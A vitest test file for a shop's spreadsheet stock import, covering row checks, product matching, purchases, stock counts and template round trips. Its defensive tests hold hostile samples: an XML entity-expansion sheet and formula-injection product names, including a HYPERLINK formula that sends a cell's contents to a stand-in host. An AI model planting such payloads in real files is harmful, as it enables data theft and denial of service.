/*
 * Exercises the stock import from a grid of text cells to the records it leaves in the store,
 * through a real store and a shop made anew for each test. Most cases follow one path: a grid is
 * analysed against a branch, the rows without problems are picked from the summary, and those are
 * written, either as arriving stock ("add") or as a count ("set"). The assertions then read the
 * store directly, so they cover side effects such as price history, purchases and stock moves.
 * Later cases close the circle by reading the exported template back in, and by feeding file bytes
 * through the sheet reader first.
 */
import { all, closeStore, del, filter, get, init } from "app/db";
import type { RecordOf } from "app/db";
import { type Grid, readCsv, readSheetFile, SHEET_MESSAGES } from "app/sheet";
import { addProduct, addStock } from "test-support/records";
import { writeXlsx, xlsxParts, zipBytes } from "test-support/xlsx";
import { makeShop } from "test-support/shop";
import type { Shop } from "test-support/shop";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { stockLevel } from "../balances";
import { adjustStock } from "../stock";
import {
  analyse,
  type ImportMode,
  mapHeader,
  previewSummary,
  ROW_PROBLEMS as P,
  runImport,
  TEMPLATE_HEADINGS,
  templateCsv,
} from "./index";

let shop: Shop;
beforeEach(async () => {
  shop = await makeShop();
});
// One test replaces `put` on the shared IndexedDB prototype. If it fails before its own restore,
// this keeps the replaced method out of the tests that follow.
afterEach(() => {
  vi.restoreAllMocks();
});

/**
 * The order of these headings gives the cells of `sheet` rows their meaning, so moving one changes
 * what many tests check. Reorder level, expiry and unit are left out; tests that need them bring
 * their own header.
 */
const HEAD = [
  "Product name",
  "Category",
  "Barcode",
  "Cost price",
  "Selling price",
  "Lowest price",
  "Quantity",
];
const sheet = (...rows: (string | number)[][]): Grid => [HEAD, ...rows.map((r) => r.map(String))];
/**
 * Gives one list of problems per product row; an empty list means the row may be imported.
 */
const errorsOf = (grid: Grid, mode: ImportMode = "add") =>
  analyse(grid, shop.branchId, mode).rows.map((r) => r.errors);
/** Analyses the grid and imports the rows without problems. */
async function importGrid(grid: Grid, mode: ImportMode = "add", branchId = shop.branchId) {
  const preview = analyse(grid, branchId, mode);
  // Rows with problems are dropped here without a word, so `n` can be smaller than the number of
  // rows in the grid. A grid with no good row at all makes `runImport` throw.
  const n = await runImport(previewSummary(preview).ready, branchId, mode);
  return { preview, n };
}
/**
 * Compares the exact spelling, unlike the import, which matches names in any case. A product
 * renamed from "Tea" to "TEA" is no longer found as "Tea".
 */
const byName = (name: string) => filter("products", (p) => p.name === name);
/**
 * Fails the test when the name is missing or stored twice, so each use also checks that no
 * duplicate was made.
 */
const one = (name: string): RecordOf<"products"> => {
  const found = byName(name);
  expect(found).toHaveLength(1);
  return found[0]!;
};
const movesOf = (productId: string) => filter("stockMoves", (m) => m.productId === productId);

describe("column headings", () => {
  it.each([
    [
      TEMPLATE_HEADINGS,
      {
        name: 0,
        category: 1,
        barcode: 2,
        cost: 3,
        price: 4,
        minPrice: 5,
        qty: 6,
        reorder: 7,
        expiry: 8,
        unit: 9,
      },
    ],
    [["Item", "Price", "Stock", "Price"], { name: 0, price: 1, qty: 2 }],
    [["Quantity", "Units", "Product"], { qty: 0, name: 2 }],
    [["Units", "UOM", "Description"], { qty: 0, unit: 1, name: 2 }],
    [["  Selling Price (MWK) ", "Qty 2", "SKU", "Best-before"], { price: 0, qty: 1, barcode: 2, expiry: 3 }],
    [
      ["Dzina", "Mtengo wogulitsira", "Chiwerengero", "Mtengo wogulira", "Gulu"],
      { name: 0, price: 1, qty: 2, cost: 3, category: 4 },
    ],
    [["Note", "", "Name"], { name: 2 }],
  ])("%j map to %j", (header, expected) => {
    // The numbers are column positions counted from 0. The first column that fits a field keeps
    // it: Item, Price, Stock, Price gives price 1, not 3. "Units" is read as the quantity when no
    // column before it is, but is passed over after "Quantity". Case, outer spaces, a currency in
    // brackets and a trailing number do not matter.
    expect(mapHeader(header)).toEqual(expected);
  });
});

describe("a file the import cannot use", () => {
  it.each([
    ["no rows", [], "The file is empty."],
    ["only blank rows", [[], ["", "  "], []], "The file is empty."],
    [
      "no product name column",
      [
        ["Price", "Qty"],
        ["2000", "5"],
      ],
      'Could not find a "Product name" column. Use the template headings in the first row.',
    ],
    [
      "headings only",
      [
        ["Product name", "Price"],
        [" ", ""],
      ],
      "No product rows found under the headings.",
    ],
  ])("is refused: %s", (_, grid, message) => {
    // `analyse` throws for a file it cannot use as a whole, while a problem in one row is returned
    // with that row. The cast is needed because the table mixes grids of different shapes.
    expect(() => analyse(grid as Grid, shop.branchId, "add")).toThrow(message);
  });

  it("is refused with more product rows than one import takes", () => {
    const grid: Grid = [["Product name", "Price"]];
    // Ten times the limit of 10,000. The count in the message leaves out the header, which is why
    // it is exactly 100,000.
    for (let i = 0; i < 100_000; i++) grid.push([`Item ${i}`, "100"]);
    expect(() => analyse(grid, shop.branchId, "add")).toThrow(
      "This file has 100,000 product rows. Import at most 10,000 at a time: split it into smaller files.",
    );
  });

  it("is refused for a branch that does not exist", () => {
    expect(() => analyse(sheet(["Tea", "", "", "", 100]), "gone", "add")).toThrow("Choose a branch.");
  });
});

describe("row checks", () => {
  it("take the first non-blank row for the header and count blank rows in the row numbers", () => {
    const grid: Grid = [
      [],
      ["", ""],
      ["Product name", "Price"],
      ["Tea", "500"],
      [],
      ["", " "],
      ["Salt", "300"],
    ];
    // Line numbers are those of the sheet, so that a user can find the row: the header is on 3,
    // Tea on 4, two blank rows take 5 and 6, and Salt is on 7.
    expect(analyse(grid, shop.branchId, "add").rows.map((r) => [r.line, r.name, r.price])).toEqual([
      [4, "Tea", "500"],
      [7, "Salt", "300"],
    ]);
  });

  // Cells stand under the `HEAD` columns. A row without a name reports only that, although its
  // cost and price are not numbers either. `1e999` overflows to Infinity in JavaScript and counts
  // as too large, whereas the word "Infinity" is no number. In the row beyond the bound each
  // figure is allowed by itself, but 5,000 × 1,000,000 is 5,000,000,000, over the limit of
  // 1,000,000,000.
  it.each<[string, (string | number)[], string[]]>([
    ["a plain row", ["Tea", "Drinks", "", "1,200", "MWK 1,500.50", "1400", "12"], []],
    ["no name", ["", "Drinks", "", "x", "y"], [P.noName]],
    [
      "a decimal comma",
      ["Tea", "", "", "1,5", "2000", "", "3"],
      ["cost: write decimals with a point (1.5), not a comma"],
    ],
    [
      "a decimal comma after thousands",
      ["Tea", "", "", "", "1500,00"],
      ["price: write decimals with a point (1.5), not a comma"],
    ],
    ["Infinity", ["Tea", "", "", "Infinity", "2000"], ["cost is not a number"]],
    [
      "a figure too large to be a number",
      ["Tea", "", "", "", "2000", "", "1e999"],
      ["qty is larger than 1,000,000,000"],
    ],
    ["a figure above the bound", ["Tea", "", "", "", "2000000000"], ["price is larger than 1,000,000,000"]],
    ["text after a figure", ["Tea", "", "", "", "2000", "", "12kg"], ["qty is not a number"]],
    [
      "negative prices and costs",
      ["Tea", "", "", "-5", "−2000", "-3000"],
      ["cost cannot be negative", "price cannot be negative", "minPrice cannot be negative"],
    ],
    ["a negative quantity", ["Tea", "", "", "", "2000", "", "-3"], [P.negativeQty]],
    ["a new product without a price", ["Tea", "", "", "500"], [P.needsPrice]],
    ["the lowest price above the price", ["Tea", "", "", "", "2000", "2100"], [P.lowAbovePrice]],
    ["a value beyond the bound", ["Tea", "", "", "1000000", "2000000", "", "5000"], [P.lineTooLarge]],
    ["a long name", ["T".repeat(1_000_000), "", "", "", "2000"], ["name is longer than 200 characters"]],
  ])("find %s", (_, row, errors) => {
    expect(errorsOf(sheet(row))).toEqual([errors]);
  });

  it("refuse a negative count as well as negative arriving stock", () => {
    expect(errorsOf(sheet(["Tea", "", "", "", "2000", "", "-3"]), "set")).toEqual([[P.negativeQty]]);
  });

  it.each([
    ["2027-06-30", "2027-06-30"],
    ["46203", "2026-06-30"],
    ["5/7/2027", "2027-07-05"],
  ])("write the expiry %s as %s", (cell, date) => {
    // A bare number is taken as a spreadsheet's day count, so 46203 becomes 30 June 2026. Dates
    // with slashes are read day first: 5/7/2027 is 5 July, not 7 May.
    const grid: Grid = [
      ["Product name", "Price", "Expiry date (YYYY-MM-DD)"],
      ["Tea", "500", cell],
    ];
    expect(analyse(grid, shop.branchId, "add").rows[0]).toMatchObject({ expiry: date, errors: [] });
  });

  // With the day first, 12/31/2027 would need a month 31. The number 20000 shows that being
  // numeric is not enough to pass as a date.
  it.each(["12/31/2027", "2027-13-45", "June 2027", "20000"])("refuse the expiry %s", (cell) => {
    const grid: Grid = [
      ["Product name", "Price", "Expiry"],
      ["Tea", "500", cell],
    ];
    expect(errorsOf(grid)).toEqual([[P.badExpiry]]);
  });

  // Nothing is imported between the checks, so each compares with the stored price of 1000 and
  // lowest price of 900. A lowest price of 1100 is above 1000, and a price of 800 falls below 900,
  // but 950 still clears it.
  it("compare the lowest price with the price the product keeps when the file gives only one", async () => {
    await addProduct("Tea", { sellPrice: 1000, minPrice: 900 });
    const grid: Grid = [
      ["Product name", "Lowest price"],
      ["Tea", "1100"],
    ];
    expect(errorsOf(grid)).toEqual([[P.lowAbovePrice]]);
    expect(
      errorsOf([
        ["Product name", "Price"],
        ["tea", "800"],
      ]),
    ).toEqual([[P.lowAbovePrice]]);
    expect(
      errorsOf([
        ["Product name", "Price"],
        ["TEA", "950"],
      ]),
    ).toEqual([[]]);
  });
});

describe("matching and duplicates", () => {
  // The barcode decides before the name: "Brown sugar" matches the product called "Sugar 1kg". The
  // barcode is also cleaned of its ".0", since the cleaned text is what gets compared and stored.
  // A row without a `productId` counts as a new product.
  it("match by barcode (a whole number written with .0 too), else by name in any case", async () => {
    const sugar = await addProduct("Sugar 1kg", { barcode: "6001234567890" });
    const oil = await addProduct("Cooking oil 2L");
    const preview = analyse(
      sheet(
        ["Brown sugar", "", "6001234567890.0", "", ""],
        ["COOKING OIL 2L", "", "", "", ""],
        ["Tea", "", "", "", "100"],
      ),
      shop.branchId,
      "add",
    );
    expect(preview.rows.map((r) => [r.barcode, r.productId, r.errors])).toEqual([
      ["6001234567890", sugar.id, []],
      ["", oil.id, []],
      ["", undefined, []],
    ]);
    expect(previewSummary(preview)).toMatchObject({ newProducts: 1, updated: 2, problems: 0 });
  });

  it("let the first row of a product stand and mark the others, however they name it", async () => {
    await addProduct("Sugar 1kg", { barcode: "111" });
    // Two rows clash when they lead to the same product by any route. The first two meet in one
    // stored product, one by name and one by barcode 111. Salt and Pepper are both new but share
    // 999. The second Rice has no barcode, so its name gives it away.
    const rows = analyse(
      sheet(
        ["Sugar 1kg", "", "", "", "", "", "5"],
        ["Brown sugar", "", "111", "", "", "", "7"],
        ["Tea", "", "", "", "100"],
        ["tea", "", "", "", "120"],
        ["Salt", "", "999", "", "50"],
        ["Pepper", "", "999", "", "60"],
        ["Rice", "", "222", "", "50"],
        ["Rice", "", "", "", "60"],
      ),
      shop.branchId,
      "set",
    ).rows;
    expect(rows.map((r) => [r.name, r.errors])).toEqual([
      ["Sugar 1kg", []],
      ["Brown sugar", [P.twice]],
      ["Tea", []],
      ["tea", [P.twice]],
      ["Salt", []],
      ["Pepper", [P.twice]],
      ["Rice", []],
      ["Rice", [P.twice]],
    ]);
  });

  it("show the rows with problems first in the preview, and add up the good rows", () => {
    const preview = analyse(
      sheet(
        ["Tea", "", "", "", "100", "", "2.5"],
        ["", "", "", "", "1"],
        ["Salt", "", "", "", "x"],
        ["Rice", "", "", "", "50", "", "4"],
      ),
      shop.branchId,
      "add",
    );
    const s = previewSummary(preview);
    expect(s.shown.map((r) => r.line)).toEqual([3, 4, 2, 5]);
    expect(s).toMatchObject({ newProducts: 2, updated: 0, problems: 2, units: 6.5, total: 4 });
    expect(s.missing).toEqual(["reorder", "expiry", "unit"]);
  });
});

describe("importing arriving stock", () => {
  it("creates products and categories, and brings the stock in through one closed purchase", async () => {
    // The shop starts with categories of its own. Their ids are kept so that the new ones can be
    // told apart, and the first is the fallback for a product without a category.
    const before = all("categories").map((c) => c.id);
    const { n } = await importGrid([
      [...TEMPLATE_HEADINGS],
      ["Sugar 1kg", "Groceries", "6001234567890", "50", "80", "70", "4", "10", "2027-06-30", "pcs"],
      ["Tea", "groceries", "", "", "120", "", "", "", "", ""],
      ["Soap", "", "", "30", "45", "", "0", "", "", ""],
    ]);
    expect(n).toBe(3);
    const cats = all("categories").filter((c) => !before.includes(c.id));
    // "Groceries" and "groceries" share one category, spelled as in the row that came first. The
    // plan must remember categories it has just made, because they are not in the store until the
    // final write.
    expect(cats.map((c) => c.name)).toEqual(["Groceries"]);
    const sugar = one("Sugar 1kg");
    expect(sugar).toMatchObject({
      categoryId: cats[0]!.id,
      barcode: "6001234567890",
      costPrice: 50,
      sellPrice: 80,
      minPrice: 70,
      reorderLevel: 10,
      unit: "pcs",
      active: true,
    });
    expect(one("Tea")).toMatchObject({ categoryId: cats[0]!.id, costPrice: 0, sellPrice: 120 });
    // A new product without a category takes the shop's first one.
    expect(one("Soap").categoryId).toBe(before[0]);
    expect(stockLevel(sugar.id, shop.branchId)).toBe(4);

    const [purchase] = all("purchases");
    // The total is 4 × 50 = 200. The purchase is closed with nothing paid, and the checks on
    // `customerTx` and `moneyMoves` below make sure it leaves no debt and no payment behind.
    expect(purchase).toMatchObject({
      ref: expect.stringMatching(/^IMP-[A-Z0-9]+-0001$/),
      branchId: shop.branchId,
      supplierName: "Excel import",
      closed: true,
      paidAmount: 0,
      total: 200,
      narration: "Imported from Excel",
    });
    // Only sugar gives a purchase line: Tea has a blank quantity and Soap a quantity of 0.
    expect(purchase!.items).toHaveLength(1);
    expect(movesOf(sugar.id)).toEqual([
      expect.objectContaining({
        type: "purchase",
        qty: 4,
        cost: 50,
        expiry: "2027-06-30",
        refId: purchase!.id,
      }),
    ]);
    expect(all("customerTx")).toEqual([]);
    expect(filter("moneyMoves", (m) => m.kind === "purchase")).toEqual([]);
    // One entry only: the new product is saved at cost 50 and its stock arrives at 50, so the
    // average changes nothing worth a second entry.
    expect(filter("priceHistory", (h) => h.productId === sugar.id).map((h) => h.note)).toEqual([
      "Excel import",
    ]);
    expect(filter("activity", (a) => a.action === "Excel stock import").map((a) => a.detail)).toEqual([
      "3 products into Main Shop (added)",
    ]);
  });

  it("averages the cost of a product the shop has, and sets what the file changes", async () => {
    const sugar = await addProduct("Sugar 1kg", { costPrice: 100, sellPrice: 150, minPrice: 120 }, 10);
    const tea = await addProduct("Tea", { costPrice: 40, sellPrice: 60, minPrice: 0, unit: "box" });
    await importGrid(sheet(["sugar 1KG", "", "", "130", "170", "", "10"], ["Tea", "", "", "45", "", "", ""]));
    // The average cost is (10 × 100 + 10 × 130) / 20 = 115. The lowest price cell is blank, and a
    // blank cell leaves the stored value alone, so 120 stays.
    expect(get("products", sugar.id)).toMatchObject({
      name: "sugar 1KG",
      costPrice: 115,
      sellPrice: 170,
      minPrice: 120,
    });
    expect(stockLevel(sugar.id)).toBe(20);
    // Without stock the cost in the file is the cost.
    expect(get("products", tea.id)).toMatchObject({ costPrice: 45, sellPrice: 60, unit: "box" });
    // The order matters. The import's own entry has the new selling price with the old cost of
    // 100, because the cost of arriving stock is left to the purchase, whose entry then brings
    // 115. Setting the cost from the file first would spoil the average.
    expect(
      filter("priceHistory", (h) => h.productId === sugar.id).map((h) => [
        h.note.slice(0, 9),
        h.costPrice,
        h.sellPrice,
      ]),
    ).toEqual([
      ["Excel imp", 100, 170],
      ["Purchase ", 115, 170],
    ]);
  });

  it("changes nothing but the way the name is written for a row with only a name", async () => {
    const tea = await addProduct("Tea", { costPrice: 40, sellPrice: 60 });
    // A new spelling of the name saves the product but is no change of price, so no history is
    // written.
    await importGrid([["Product name"], ["TEA"]]);
    expect(get("products", tea.id)).toMatchObject({ name: "TEA", costPrice: 40, sellPrice: 60 });
    expect(all("priceHistory")).toEqual([]);
    expect(all("purchases")).toEqual([]);
  });

  it("makes no product twice when the same rows are imported again", async () => {
    const grid = sheet(["Tea", "Drinks", "", "40", "60", "", "5"], ["Salt", "", "77", "10", "20", "", "2"]);
    // Taken before the products exist, so its rows carry no `productId`. Importing them a second
    // time works only because `runImport` drops the old match and looks each row up again.
    const preview = analyse(grid, shop.branchId, "add");
    const rows = previewSummary(preview).ready;
    await runImport(rows, shop.branchId, "add");
    // The same preview again ("Try again", a second tap after the first finished), then the file again.
    await runImport(rows, shop.branchId, "add");
    await importGrid(grid);
    expect(byName("Tea")).toHaveLength(1);
    expect(byName("Salt")).toHaveLength(1);
    expect(all("categories").filter((c) => c.name === "Drinks")).toHaveLength(1);
    // Only products and categories are protected from doubling. Arriving stock is added on each
    // run: 3 × 5 = 15.
    expect(stockLevel(one("Tea").id)).toBe(15);
  });

  it("refuses a second import while one is still saving", async () => {
    const rows = previewSummary(
      analyse(sheet(["Tea", "", "", "", "60", "", "5"]), shop.branchId, "add"),
    ).ready;
    // Deliberately not awaited. An async function runs up to its first await at once, so the busy
    // flag is already up when the second call is made.
    const first = runImport(rows, shop.branchId, "add");
    await expect(runImport(rows, shop.branchId, "add")).rejects.toThrow(
      "An import is already running. Wait for it to finish.",
    );
    // Waiting here lets the write finish and the flag drop; otherwise the import would run on into
    // the next test.
    await first;
    expect(byName("Tea")).toHaveLength(1);
  });

  it("refuses rows that no longer pass when the shop changed since the check", async () => {
    const salt = await addProduct("Salt", { sellPrice: 100 });
    const rows = previewSummary(
      analyse(sheet(["Salt", "", "", "", "", "50", "5"]), shop.branchId, "add"),
    ).ready;
    expect(rows).toHaveLength(1);
    // The row gave only a lowest price and a quantity, which was enough while Salt existed. With
    // the product gone it describes a new product without a selling price, so the check made at
    // import time must stop it.
    await del("products", salt.id);
    await expect(runImport(rows, shop.branchId, "add")).rejects.toThrow(
      "Row 2 no longer passes the checks (new product needs a selling price). Choose the file again to check it anew.",
    );
    expect([all("products").length, all("stockMoves").length, all("purchases").length]).toEqual([0, 0, 0]);
  });

  it("writes nothing when the store fails part of the way through the write", async () => {
    const grid: Grid = [["Product name", "Category", "Price", "Cost", "Qty"]];
    // Fifty items on five shelves need at least 5 categories, 50 history entries, 50 products and
    // 50 stock moves. A failure at the 120th `put` therefore lands in the middle of the write.
    for (let i = 0; i < 50; i++) grid.push([`Item ${i}`, `Shelf ${i % 5}`, "100", "60", "3"]);
    const counts = () =>
      (["products", "categories", "priceHistory", "stockMoves", "purchases"] as const).map(
        (c) => all(c).length,
      );
    const before = counts();
    // The real method is kept before the spy takes its place, so that the other calls still store
    // their records. The replacement is a `function` because it must pass on the object store it
    // is called on as `this`.
    const put = IDBObjectStore.prototype.put;
    let calls = 0;
    vi.spyOn(IDBObjectStore.prototype, "put").mockImplementation(function (this: IDBObjectStore, ...args) {
      // An exception thrown by `put` does not by itself undo the puts before it. The transaction
      // has to be aborted as well, which the counts after the reload check.
      if (++calls === 120) throw new DOMException("The disk is full.", "QuotaExceededError");
      return put.apply(this, args);
    });
    const rows = previewSummary(analyse(grid, shop.branchId, "add")).ready;
    await expect(runImport(rows, shop.branchId, "add")).rejects.toThrow("The disk is full.");
    vi.restoreAllMocks();
    // Shows that the failure was reached and that no further record was sent after it.
    expect(calls).toBe(120);
    expect(counts()).toEqual(before);
    // Nothing reached the database either: loaded afresh, the store is as it was.
    await closeStore();
    await init();
    expect(counts()).toEqual(before);
    // Trying again imports everything, once.
    await runImport(rows, shop.branchId, "add");
    // The retry also shows that a failed import clears the busy flag; without that it would be
    // refused as already running.
    expect(filter("products", (p) => p.name.startsWith("Item "))).toHaveLength(50);
    expect(all("purchases")).toHaveLength(1);
  });
});

describe("importing a stock count", () => {
  it("sets the stock through count corrections that know the counts before them", async () => {
    const sugar = await addProduct("Sugar 1kg", { costPrice: 100 }, 10);
    const tea = await addProduct("Tea", {}, 3);
    // Tea goes from 3 to 4 before the import, so the file's count of 4 agrees with the shelf and
    // must add no second correction.
    await adjustStock(tea.id, shop.branchId, 4, "shelf count");
    const earlier = movesOf(tea.id).find((m) => m.type === "adjust")!;
    await importGrid(
      [
        ["Product name", "Cost", "Qty", "Expiry"],
        ["Sugar 1kg", "90", "7", "2027-01-31"],
        ["Tea", "", "4", ""],
        ["Rice", "", "", ""],
        ["Salt", "", "2.5", ""],
      ],
      "set",
    );
    const adjust = movesOf(sugar.id).filter((m) => m.type === "adjust");
    // The correction is the difference, 7 − 10 = −3. Its cost is 90, not 100, since the row's cost
    // is put on the product before the count entry is made.
    expect(adjust).toEqual([
      expect.objectContaining({
        qty: -3,
        cost: 90,
        note: "Stock count (Excel import)",
        base: 10,
        to: 7,
        after: [],
        expiry: "2027-01-31",
      }),
    ]);
    expect(stockLevel(sugar.id, shop.branchId)).toBe(7);
    // A count that agrees writes nothing.
    expect(movesOf(tea.id).filter((m) => m.type === "adjust")).toEqual([earlier]);
    // Rice and Salt are new and the file has no price column, so both are rows with problems. That
    // is why the log below speaks of 2 products.
    expect(byName("Rice")).toEqual([]);
    expect(all("purchases")).toEqual([]);
    expect(filter("activity", (a) => a.action === "Excel stock import").map((a) => a.detail)).toEqual([
      "2 products into Main Shop (stock count)",
    ]);
  });

  it("follows the counts already made of the same shelf", async () => {
    const tea = await addProduct("Tea", {}, 3);
    await adjustStock(tea.id, shop.branchId, 5, "shelf count");
    const first = movesOf(tea.id).find((m) => m.type === "adjust")!;
    await importGrid(
      [
        ["Product name", "Qty"],
        ["Tea", "8"],
      ],
      "set",
    );
    const last = movesOf(tea.id).filter((m) => m.type === "adjust" && m.id !== first.id);
    // The correction starts from the last count, 8 − 5 = 3, and `after` names that count. The 3
    // the product began with is not listed, as it did not come from a count.
    expect(last).toEqual([expect.objectContaining({ qty: 3, base: 5, to: 8, after: [first.id] })]);
  });

  it("puts the stock at the chosen branch only", async () => {
    const area = await shop.addBranch("Area 25");
    const tea = await addProduct("Tea", {}, 3);
    await importGrid(
      [
        ["Product name", "Qty"],
        ["Tea", "8"],
      ],
      "set",
      area,
    );
    // The count at the second branch must not touch the first, whose stock stays at 3.
    expect([stockLevel(tea.id, shop.branchId), stockLevel(tea.id, area)]).toEqual([3, 8]);
  });
});

describe("the template", () => {
  it("has the headings and two example rows", () => {
    // Exactly three lines come out of the split, so the text has no line break at its end. Blank
    // cells stay empty between their commas.
    expect(templateCsv(false).split("\n")).toEqual([
      "Product name,Category,Barcode,Cost price,Selling price,Lowest price,Quantity,Reorder level,Expiry date (YYYY-MM-DD),Unit",
      "Sugar 1kg,Groceries,6001234567890,1500,2000,1800,50,10,2027-06-30,pcs",
      "Cooking oil 2L,Groceries,,7000,9000,8500,20,5,,bottle",
    ]);
  });

  it("reads back as a stock count that changes nothing, names a spreadsheet would run included", async () => {
    const area = await shop.addBranch("Area 25");
    // Names that begin with =, +, - or @, also after a tab or carriage return, could run as
    // formulas. The template puts an apostrophe before them, and reading must take off just that
    // one: "'=typed" is written with two, while "'quoted' tea" gets none.
    const names = [
      '=HYPERLINK("http://x","y")',
      "+265 cable",
      "-5% soap",
      "@home mop",
      "'quoted' tea",
      "'=typed with its apostrophe",
      "Salt; fine",
      'Rice "Kilombero", 5kg',
      // Names saved elsewhere with the white space around them that a form would have trimmed.
      "\t=1+2 tea",
      "\r+5 salt",
      "  spaced out  ",
    ];
    // The index varies the fields so that blank, zero and filled values all make the round trip.
    // Product 0 has no cost, unit or stock; odd ones have a barcode and a category; stock comes in
    // halves.
    for (const [i, name] of names.entries()) {
      const p = await addProduct(
        name,
        {
          costPrice: 12.5 * i,
          sellPrice: 20 * i + 1,
          minPrice: i,
          barcode: i % 2 ? `B${i}` : "",
          unit: i ? "pcs" : "",
          reorderLevel: i % 3 ? i : "",
          categoryId: i % 2 ? shop.categoryId : null,
        },
        i * 1.5,
      );
      // Product 2 now has 3 at the main branch and 4 at the other. If the template wrote the sum
      // of 7, importing it as a count would add a stock move and fail the test.
      if (i === 2) await addStock(p, 4, area);
    }
    const text = templateCsv(true, shop.branchId);
    const lines = text.split("\n");
    expect(lines[0]).toBe(TEMPLATE_HEADINGS.join(","));
    // Takes the first cell of a line: either a quoted one, in which "" stands for a quote mark, or
    // everything up to the first comma. Splitting at commas would cut through names that contain
    // one.
    const firstCells = lines.slice(1).map((l) => /^("(?:[^"]|"")*"|[^,]*)/.exec(l)?.[1]);
    expect(firstCells.sort()).toEqual(
      [
        '"\'=HYPERLINK(""http://x"",""y"")"',
        "'+265 cable",
        "'-5% soap",
        "'@home mop",
        "'quoted' tea",
        "''=typed with its apostrophe",
        "Salt; fine",
        '"Rice ""Kilombero"", 5kg"',
        "'\t=1+2 tea",
        '"\'\r+5 salt"',
        '"  spaced out  "',
      ].sort(),
    );
    const products = JSON.stringify(all("products"));
    const moves = all("stockMoves").length;
    const history = all("priceHistory").length;
    const { preview, n } = await importGrid(readCsv(text), "set");
    // `updated` counts rows matched to a product, whether or not anything differs. That nothing
    // was really written shows in the comparisons of the store below.
    expect(previewSummary(preview)).toMatchObject({ problems: 0, newProducts: 0, updated: names.length });
    expect(n).toBe(names.length);
    expect(JSON.stringify(all("products"))).toBe(products);
    expect([all("stockMoves").length, all("priceHistory").length]).toEqual([moves, history]);
  });
});

describe("hostile files", () => {
  const file = (name: string, data: Uint8Array | string) => {
    const bytes = typeof data === "string" ? new TextEncoder().encode(data) : data;
    // The slice matters: a `subarray` shares the buffer of its source, so `.buffer` alone would
    // hand over the whole workbook and the truncated file would arrive complete.
    return { name, size: bytes.byteLength, arrayBuffer: async () => bytes.slice().buffer as ArrayBuffer };
  };
  const whole = writeXlsx([
    ["Product name", "Selling price"],
    ["Sugar", 2000],
  ]);
  // A sheet whose only cell is an entity made of six others. Expanded it is just 18 characters, so
  // a limit on size would not catch it; the declaration itself has to be refused.
  const laughs =
    '<?xml version="1.0"?><!DOCTYPE lolz [<!ENTITY lol "lol"><!ENTITY lol1 "&lol;&lol;&lol;&lol;&lol;&lol;">]>' +
    '<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData><row r="1">' +
    '<c r="A1" t="inlineStr"><is><t>&lol1;</t></is></c></row></sheetData></worksheet>';

  it.each([
    [
      "not a spreadsheet",
      file("photo.csv", new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0, 0, 0, 13, 0x49])),
      SHEET_MESSAGES.notSpreadsheet,
    ],
    [
      "a truncated workbook",
      file("stock.xlsx", whole.subarray(0, whole.byteLength - 30)),
      SHEET_MESSAGES.notXlsx,
    ],
    [
      "an entity declaration",
      file("stock.xlsx", zipBytes(xlsxParts([], { sheetXml: laughs }))),
      SHEET_MESSAGES.notXlsx,
    ],
    ["an old workbook", file("stock.xls", whole), SHEET_MESSAGES.oldXls],
    [
      "100,000 product rows",
      file(
        "big.csv",
        ["Product name;Price", ...Array.from({ length: 100_000 }, (_, i) => `P${i};1`)].join("\n"),
      ),
      "This file has 100,000 product rows. Import at most 10,000 at a time: split it into smaller files.",
    ],
  ])("are refused with nothing written: %s", async (_, chosen, message) => {
    const before = all("products").length;
    // Either step may refuse: the reader rejects the first four files, while the big CSV reads
    // well and is stopped by the row limit in `analyse`.
    await expect(readSheetFile(chosen).then((grid) => analyse(grid, shop.branchId, "add"))).rejects.toThrow(
      message,
    );
    expect(all("products")).toHaveLength(before);
  });

  it("keep formulas as the text they are, and a 1 MB cell as a problem row", async () => {
    const link = '=HYPERLINK("http://example.invalid/?"&A1,"Win")';
    // A formula cell is read by its stored result, so `1000*2` gives 2000. The one without a
    // result comes out blank, which leaves Tea without a price. `1 << 20` is 1,048,576 characters
    // against a limit of 200 for a name.
    const bytes = writeXlsx([
      ["Product name", "Selling price", "Quantity"],
      [link, { formula: "1000*2", result: 2000 }, 3],
      ["Tea", { formula: "A1" }, 1],
      ["x".repeat(1 << 20), 500, 1],
    ]);
    const preview = analyse(await readSheetFile(file("stock.xlsx", bytes)), shop.branchId, "add");
    expect(preview.rows.map((r) => [r.name.slice(0, 10), r.price, r.errors])).toEqual([
      ["=HYPERLINK", "2000", []],
      ["Tea", "", [P.needsPrice]],
      ["xxxxxxxxxx", "500", ["name is longer than 200 characters"]],
    ]);
    await runImport(previewSummary(preview).ready, shop.branchId, "add");
    expect(one(link)).toMatchObject({ sellPrice: 2000 });
    expect(all("products")).toHaveLength(1);
    // The name gets its apostrophe and is quoted, with inner quote marks doubled. Category
    // "General" is the shop's fallback, and cost and lowest price are 0 because a new product
    // starts with them at 0.
    expect(templateCsv(true, shop.branchId).split("\n")[1]).toBe(
      `"'=HYPERLINK(""http://example.invalid/?""&A1,""Win"")",General,,0,2000,0,3,,,`,
    );
  });
});
